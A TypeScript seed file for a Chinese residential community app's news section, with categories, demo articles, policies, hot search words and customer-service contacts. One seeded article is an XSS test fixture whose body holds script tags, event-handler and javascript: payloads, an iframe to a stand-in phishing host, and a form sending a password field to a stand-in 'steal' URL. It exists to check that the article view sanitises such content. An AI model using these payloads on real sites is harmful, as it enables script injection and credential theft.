import type { FastifyInstance } from 'fastify'
import { formatDateTime } from '../lib/time.js'
import { HOT_SEARCH_CONFIG } from '../news/schema.js'
import { setConfig } from '../lib/config.js'
import '../news/schema.js'

const IMG = '/static/images/news'

/**
 * Ids are fixed: the culture hub links to category 5 and the home decoration links the
 * party-building station as pages/menu/djfw?id=6.
 */
const CATEGORIES = [
  { id: 1, pid: 0, name: '社区要闻', sort: 60 },
  { id: 2, pid: 0, name: '通知公告', sort: 50 },
  { id: 3, pid: 0, name: '政策解读', sort: 40 },
  { id: 4, pid: 0, name: '便民服务', sort: 30 },
  { id: 5, pid: 0, name: '社区文化', sort: 20 },
  { id: 6, pid: 0, name: '党建服务', sort: 10 },
  // entries of the party-building station
  { id: 7, pid: 6, name: '党史学习', image: `${IMG}/party-history.svg`, sort: 4 },
  {
    id: 8,
    pid: 6,
    name: '党员学习教育',
    image: `${IMG}/party-study.svg`,
    is_link: 1,
    link: 'https://www.12371.cn/special/xxjy/',
    sort: 3,
  },
  { id: 9, pid: 6, name: '党务公开', image: `${IMG}/party-affairs.svg`, sort: 2 },
  { id: 10, pid: 6, name: '党员风采', image: `${IMG}/party-members.svg`, sort: 1 },
]

/**
 * Titles for the generated articles. The position of a title decides its cover, author, click
 * count and age in seedDemo, with the first title being the newest, so inserting one in the middle
 * shifts these values for the titles after it.
 */
const NEWS_TOPICS = [
  '松岚湾社区召开2026年度居民代表大会',
  '社区开展“清洁家园”环境整治行动',
  '3号楼加装电梯项目正式开工',
  '社区卫生服务站延长周末服务时间',
  '松岚湾小区新增120个夜间共享车位',
  '社区老年食堂迎来第一万名就餐居民',
  '垃圾分类督导员上岗，分类准确率提升',
  '社区举办消防安全演练，300余名居民参与',
  '“邻里节”系列活动圆满落幕',
  '社区口袋公园改造完成并向居民开放',
  '物业服务满意度调查结果公布',
  '社区志愿者服务队新增50名成员',
  '松岚湾小学放学后托管服务开班',
  '雨污分流改造工程进入收尾阶段',
  '社区智慧门禁系统完成升级',
  '冬季供暖设备检修工作全面启动',
  '社区图书角新增图书800册',
  '居民议事会讨论小区停车管理办法',
  '社区为80岁以上老人上门体检',
  '松岚湾社区获评“市级文明社区”',
  '社区反诈宣传进楼栋活动启动',
  '新能源汽车充电桩安装完成',
  '社区健身步道夜间照明改造完工',
  '“小手拉大手”儿童安全教育课开讲',
  '社区便民服务中心窗口调整公告',
  '社区第一届邻里运动会报名开始',
  '松岚湾社区年度工作总结会召开',
]

/**
 * Cover names, reused in a cycle: with eight names, the ninth title (index 8) gets 'community'
 * again. Each name must match a cover-<name>.svg file in the news image folder.
 */
const covers = ['community', 'garden', 'elder', 'notice', 'service', 'culture', 'policy', 'party']

function richContent(title: string, cover: string) {
  return `<p>${title}。近日，松岚湾社区居委会联合物业服务中心、社区志愿者服务队共同推进此项工作，得到了广大居民的积极响应。</p>
<p><img src="${IMG}/cover-${cover}.svg" width="750" height="420" alt="${title}"></p>
<p>本次工作的主要安排如下：</p>
<ul><li>由社区居委会统一协调，各楼栋长负责通知到户；</li><li>物业服务中心安排专人现场值守，及时解答居民疑问；</li><li>志愿者分组入户走访，收集意见建议。</li></ul>
<p>社区将持续听取居民意见，不断提升服务水平。如有疑问，请拨打社区服务热线 0571-88886666。</p>`
}

const RICH_ARTICLES = [
  {
    cid: 3,
    title: '一图读懂：2026年城乡居民医保缴费指南',
    author: '社区居委会',
    image: `${IMG}/cover-policy.svg`,
    abstract: '缴费时间、缴费标准和缴费渠道，一文看懂。',
    content: `<h3>一、缴费时间</h3><p>2026年度城乡居民基本医疗保险集中缴费期为 <strong>9月1日至12月31日</strong>。</p>
<p><img src="${IMG}/cover-policy.svg" width="750" height="420" alt="医保缴费"></p>
<h3>二、缴费标准</h3>
<table><thead><tr><th>参保人群</th><th>个人缴费（元/年）</th><th>财政补助（元/年）</th></tr></thead>
<tbody><tr><td>成年居民</td><td>380</td><td>670</td></tr><tr><td>未成年人及在校学生</td><td>250</td><td>670</td></tr><tr><td>低保、特困人员</td><td>0（政府代缴）</td><td>670</td></tr></tbody></table>
<h3>三、缴费渠道</h3><ol><li>手机银行、医保服务平台线上缴纳；</li><li>社区便民服务中心现场办理；</li><li>各合作银行网点柜台缴纳。</li></ol>
<p>更多政策请咨询社区便民服务中心：<a href="https://www.nhsa.gov.cn/">国家医疗保障局</a>。</p>`,
  },
  {
    cid: 4,
    title: '社区便民服务事项清单（2026版）',
    author: '便民服务中心',
    image: `${IMG}/cover-service.svg`,
    abstract: '可在社区办理的服务事项及所需材料。',
    content: `<p>为方便居民办事，现将社区便民服务中心可办理事项公布如下：</p>
<table><tr><th>事项</th><th>所需材料</th><th>办理时限</th></tr>
<tr><td>居住证明开具</td><td>身份证、房产证或租赁合同</td><td>当场办结</td></tr>
<tr><td>老年优待证申领</td><td>身份证、一寸照片</td><td>5个工作日</td></tr>
<tr><td>残疾人补贴申请</td><td>残疾证、银行卡</td><td>10个工作日</td></tr></table>
<p><img src="${IMG}/cover-service.svg" width="750" height="420" alt="便民服务"></p>
<ul><li>办公时间：周一至周五 8:30-17:30</li><li>地址：松岚湾社区服务中心一楼</li></ul>`,
  },
  {
    cid: 5,
    title: '书香松岚湾：社区读书会第十二期活动回顾',
    author: '社区文化站',
    image: `${IMG}/cover-culture.svg`,
    abstract: '二十余位居民共读好书，分享心得。',
    content: `<p>本期读书会共读《平凡的世界》，二十余位居民参与分享。</p><p><img src="${IMG}/cover-culture.svg" width="750" height="420" alt="读书会"></p><blockquote>“阅读让邻里之间多了一份共同的话题。”——居民王阿姨</blockquote>`,
  },
  {
    cid: 5,
    title: '社区书画展开幕，百幅作品展现居民风采',
    author: '社区文化站',
    image: `${IMG}/cover-culture.svg`,
    abstract: '展期两周，欢迎居民参观。',
    content: `<p>展览地点：社区文化活动中心二楼。</p><p><img src="${IMG}/cover-garden.svg" width="750" height="420" alt="书画展"></p>`,
  },
  {
    cid: 2,
    title: '关于小区二次供水水箱清洗的停水通知',
    author: '物业服务中心',
    image: `${IMG}/cover-notice.svg`,
    abstract: '12月25日9:00-15:00，1-6号楼暂停供水。',
    content: `<p>各位居民：</p><p>因二次供水水箱清洗消毒，<strong>12月25日 9:00-15:00</strong> 1-6号楼将暂停供水，请提前做好储水准备。</p><p>给您带来不便，敬请谅解。</p>`,
  },
  {
    cid: 2,
    title: '2027年元旦假期社区服务安排',
    author: '社区居委会',
    image: `${IMG}/cover-notice.svg`,
    abstract: '假期值班电话与服务时间。',
    content: `<p>元旦假期（1月1日至1月3日）社区服务中心值班安排：</p><ul><li>值班时间：9:00-16:00</li><li>值班电话：0571-88886666</li></ul>`,
  },
  {
    cid: 3,
    title: '老旧小区改造政策问答',
    author: '社区居委会',
    image: `${IMG}/cover-policy.svg`,
    abstract: '改造范围、资金来源与居民参与方式。',
    content: `<p><strong>问：哪些小区可以纳入改造？</strong></p><p>答：2000年底前建成、基础设施老化的住宅小区。</p><p><strong>问：居民需要出资吗？</strong></p><p>答：基础类改造由财政承担，完善类改造按“谁受益、谁出资”原则协商确定。</p>`,
  },
  {
    cid: 7,
    title: '党史学习：红船精神的时代内涵',
    author: '社区党委',
    image: `${IMG}/cover-party.svg`,
    abstract: '开天辟地、敢为人先的首创精神。',
    content: `<p>红船精神是中国革命精神之源。社区党委组织党员开展专题学习。</p><p><img src="${IMG}/cover-party.svg" width="750" height="420" alt="党史学习"></p>`,
  },
  {
    cid: 7,
    title: '社区党员赴革命纪念馆开展主题党日活动',
    author: '社区党委',
    image: `${IMG}/cover-party.svg`,
    abstract: '重温入党誓词，传承红色基因。',
    content: `<p>全体党员在纪念馆前重温入党誓词。</p>`,
  },
  {
    cid: 9,
    title: '社区党委2026年第四季度党务公开',
    author: '社区党委',
    image: `${IMG}/cover-party.svg`,
    abstract: '党费收缴、组织生活会情况公开。',
    content: `<table><tr><th>项目</th><th>情况</th></tr><tr><td>党费收缴</td><td>按时足额</td></tr><tr><td>组织生活会</td><td>已召开3次</td></tr></table>`,
  },
  {
    cid: 10,
    title: '党员风采：楼道里的“热心肠”李大姐',
    author: '社区党委',
    image: `${IMG}/cover-elder.svg`,
    abstract: '十年如一日服务邻里。',
    content: `<p>李大姐是社区的老党员，十年来义务打扫楼道、照顾独居老人。</p>`,
  },
]

/** Carries every kind of payload the article view must neutralise; the text around it must still show. */
export const HOSTILE_TITLE = '警惕网络诈骗：这些链接千万别点'
/**
 * The script payloads write different numbers to window.__pwned, so a value found there tells
 * which one ran: 1 the script tag, 2 onerror, 3 the link, 4 onclick, 5 onmouseover, 6 the script
 * inside the svg. The iframe, the form and the style attribute set no number and have to be
 * checked in the rendered markup.
 */
const HOSTILE_CONTENT = `<p>近期有不法分子冒充物业发送“缴费链接”，请居民提高警惕。</p>
<script>window.__pwned = 1; alert('xss')</script>
<p><img src="x" onerror="window.__pwned = 2; alert('xss')">收到陌生链接请先核实。</p>
<p><a href="javascript:window.__pwned=3;alert('xss')">点此领取补贴</a> 这类链接都是骗局。</p>
<p onclick="window.__pwned=4" onmouseover="window.__pwned=5">遇到可疑情况请拨打 110。</p>
<iframe src="https://evil.example.com/phish"></iframe>
<svg><script>window.__pwned=6</script></svg>
<form action="https://evil.example.com/steal"><input name="pwd" placeholder="输入密码"></form>
<p style="background:url(javascript:alert(1))">社区将持续开展反诈宣传。</p>`

/**
 * The privacy policy as seeded. Migration 025 puts this text in place of the earlier one on a database whose
 * office never edited it; an edited policy is the office's to update.
 */
export const PRIVACY_POLICY = `<h3>松岚湾社区隐私政策</h3><p>更新日期：2027年1月1日</p><p>松岚湾社区（以下简称“我们”）深知个人信息对您的重要性，我们将按照《中华人民共和国个人信息保护法》等法律法规的要求，采取相应的安全保护措施保护您的个人信息。</p><h4>一、我们如何收集和使用您的个人信息</h4><ol><li>注册登录：手机号码、账号密码；每次登录的时间、网络地址的前半部分和设备概况（如“Android 14 · Chrome 120”），用于您查看账号是否被他人登录；</li><li>社区服务：您主动填写的住址、联系人信息，活动报名填写的姓名和手机号；</li><li>发布内容：您上传的图片和文字，您的留言、议事回答和投票；</li><li>钱包：充值订单和收支明细。</li></ol><h4>二、我们如何保护您的个人信息</h4><p>我们使用加密技术保存您的密码，不会以明文形式保存。工作人员只能看到处理事务所需的信息，非管理员看到的手机号已部分隐藏。</p><h4>三、保存期限</h4><ul><li>登录记录保存180天，到期自动删除；</li><li>账号资料、发布内容、诉求和报名信息保存至您删除或注销账号时；</li><li>注销账号后，我们删除您的昵称、头像、手机号、密码、登录记录、上传的图片、发布的闲置和互助信息、留言，以及诉求中的联系人和联系电话；</li><li>注销后仍保留、但不再与您的身份关联的信息：诉求本身及其处理记录（未办结的诉求会继续办理，显示为“居民已注销”），议事和投票的计数，钱包收支和充值订单的金额（按财务规定保存）。</li></ul><h4>四、您的权利</h4><ul><li>查阅和复制：在“设置-隐私设置”中点击“下载我的个人信息”，可下载包含上述全部信息和图片的压缩包，每天最多3次；</li><li>更正：在“账号资料”中修改；</li><li>删除：在“设置-账户安全”中注销账号；</li><li>您也可以到社区居委会提出查阅、复制或删除的申请，我们将在核实身份后办理。</li></ul>`

const POLICIES = [
  {
    type: 'privacy',
    title: '隐私政策',
    content: PRIVACY_POLICY,
  },
  {
    type: 'service',
    title: '服务协议',
    content: `<h3>松岚湾社区用户服务协议</h3><p>欢迎您使用松岚湾社区APP。请您在使用前仔细阅读本协议。</p><h4>一、服务内容</h4><p>本应用为社区居民提供资讯浏览、邻里互助、活动报名、诉求反映等服务。</p><h4>二、用户行为规范</h4><ul><li>不得发布违法违规信息；</li><li>不得冒用他人身份；</li><li>不得恶意刷单、骚扰他人。</li></ul>`,
  },
  {
    type: 'personal_information',
    title: '个人信息收集清单',
    content: `<table><tr><th>信息</th><th>用途</th><th>场景</th></tr><tr><td>手机号码</td><td>登录、找回密码</td><td>注册登录</td></tr><tr><td>头像、昵称</td><td>展示个人资料</td><td>个人中心</td></tr><tr><td>图片</td><td>发布内容</td><td>闲置、互助、上报</td></tr></table>`,
  },
  {
    type: 'third_party_information',
    title: '第三方信息共享清单',
    content: `<table><tr><th>第三方</th><th>共享信息</th><th>目的</th></tr><tr><td>短信服务商</td><td>手机号码</td><td>发送验证码</td></tr><tr><td>地图服务商</td><td>位置信息（经您同意）</td><td>展示周边服务</td></tr></table>`,
  },
  {
    type: 'privacy_summary',
    title: '隐私政策概要',
    content: `<p>为了让您快速了解我们如何处理您的个人信息，我们提供本概要：</p><ul><li>我们只收集提供服务所必需的信息；</li><li>未经您同意，我们不会向第三方提供您的信息；</li><li>您可以随时查阅、更正、删除您的信息或注销账号。</li></ul>`,
  },
]

/**
 * Listed from most to least prominent: seedDemo turns the position into a descending sort value,
 * so the first of the eight words gets 8 and the last gets 1.
 */
const HOT_WORDS = ['垃圾分类', '社区活动', '医保缴费', '停水通知', '加装电梯', '老年食堂', '党史学习', '反诈']

/** The customer-service decoration: the contact lines shown by w-customer-service. */
const CUSTOMER_SERVICE = [
  {
    name: 'customer-service',
    content: {
      title: '松岚湾社区客服中心',
      qrcode: `${IMG}/service-qrcode.svg`,
      remark: '扫描二维码，添加社区客服企业微信',
      wechat: 'songlanwan_kf',
      phones: [
        { name: '社区服务热线', number: '0571-88886666' },
        { name: '物业24小时值班', number: '13800001111' },
      ],
      service_time: '周一至周日 08:30-17:30（法定节假日另行通知）',
      address: '松岚湾社区服务中心一楼 便民服务大厅',
    },
    styles: {},
  },
]

/**
 * Data the news section needs apart from the demo content. The category and policy inserts have no
 * conflict clause, so they count on tables that do not hold these rows yet; only the customer
 * service page tolerates an existing row.
 */
export async function seed(app: FastifyInstance) {
  const db = app.db
  // The defaults come before the spread, so a category's own fields win. Category 8 keeps is_link
  // 1 and its link, while category 1 gets an empty image, is_link 0 and an empty link. All rows
  // thus have the same columns.
  await db
    .insertInto('article_category')
    .values(CATEGORIES.map((c) => ({ image: '', is_link: 0, link: '', is_show: 1, ...c })))
    .execute()
  const stamp = formatDateTime()
  await db
    .insertInto('policy')
    .values(POLICIES.map((p) => ({ ...p, update_time: stamp })))
    .execute()
  // Stored under the key exported by the news schema module rather than a literal, so the writer
  // here cannot drift from other users of that constant.
  await setConfig(db, HOT_SEARCH_CONFIG, { status: 1 })
  // The page has the fixed id 3, and an existing row with that id is kept as it is. As with the
  // home page, widgets and page settings are stored as JSON text.
  await db
    .insertInto('decorate_pages')
    .values({
      id: 3,
      name: '联系客服',
      data: JSON.stringify(CUSTOMER_SERVICE),
      meta: JSON.stringify([{ name: 'page', content: { title: '联系客服', bg_type: 1, bg_color: '#F5F5F5' } }]),
    })
    .onConflict((oc) => oc.column('id').doNothing())
    .execute()
}

/** The demo articles, hot words and the demo resident's collections. */
export async function seedDemo(app: FastifyInstance) {
  const db = app.db
  const day = 24 * 3600 * 1000
  // Taken once, so all article ages count from the same instant and their spacing is exact.
  const now = Date.now()
  // newest first: article i is i hours older than the one before it
  const news = NEWS_TOPICS.map((title, i) => {
    // The code spaces these articles six hours apart: index 0 is dated 6 hours ago, index 1 12
    // hours ago, and index 26, the last, 162 hours ago. Every third article, starting with the
    // first, has an empty author, which gives the views that case to show. Clicks rise by 7 per
    // step from 20.
    const cover = covers[i % covers.length]!
    return {
      cid: 1,
      title,
      author: i % 3 === 0 ? '' : '社区居委会',
      image: `${IMG}/cover-${cover}.svg`,
      abstract: `${title}，详情请阅读全文。`,
      content: richContent(title, cover),
      click: 20 + i * 7,
      create_time: formatDateTime(new Date(now - (i + 1) * 6 * 3600 * 1000)),
    }
  })
  // These are a day apart and start two days back, so index 0 is 2 days old and index 10 is 12
  // days old. Their dates therefore overlap with the generated news, which reaches back almost
  // seven days.
  const others = RICH_ARTICLES.map((a, i) => ({
    ...a,
    click: 10 + i,
    create_time: formatDateTime(new Date(now - (i + 2) * day)),
  }))
  // At 15 days this is the oldest sample article, so it comes last in a list sorted by newest
  // first. Its category, 4, also holds one of the hand-written articles.
  const hostile = {
    cid: 4,
    title: HOSTILE_TITLE,
    author: '社区民警',
    image: `${IMG}/cover-notice.svg`,
    abstract: '冒充物业的缴费链接都是骗局。',
    content: HOSTILE_CONTENT,
    click: 5,
    create_time: formatDateTime(new Date(now - 15 * day)),
  }
  // One insert for the three groups; the ids are left to the database, which is why the collection
  // step below has to look its articles up.
  await db
    .insertInto('article')
    .values([...news, ...others, hostile])
    .execute()

  const stamp = formatDateTime()
  await db
    .insertInto('search_hot')
    .values(HOT_WORDS.map((name, i) => ({ name, sort: HOT_WORDS.length - i })))
    .execute()

  // the demo resident has two collected articles, so the collection page is not empty at first
  const zhangsan = await db.selectFrom('users').select('id').where('account', '=', 'zhangsan').executeTakeFirst()
  // Without the zhangsan account the collections are skipped silently, and the articles and hot
  // words stay in place.
  if (zhangsan) {
    // Article ids are not known here, so the two articles are found by their exact titles. Reading
    // the titles from RICH_ARTICLES keeps the lookup valid when a title is reworded.
    const picks = await db
      .selectFrom('article')
      .select('id')
      .where('title', 'in', [RICH_ARTICLES[0]!.title, RICH_ARTICLES[2]!.title])
      .execute()
    // An insert with an empty list of values is not valid SQL, so nothing is sent when no article
    // matched.
    if (picks.length)
      await db
        .insertInto('article_collect')
        .values(picks.map((a) => ({ user_id: zhangsan.id, article_id: a.id, create_time: stamp })))
        .execute()
  }
}
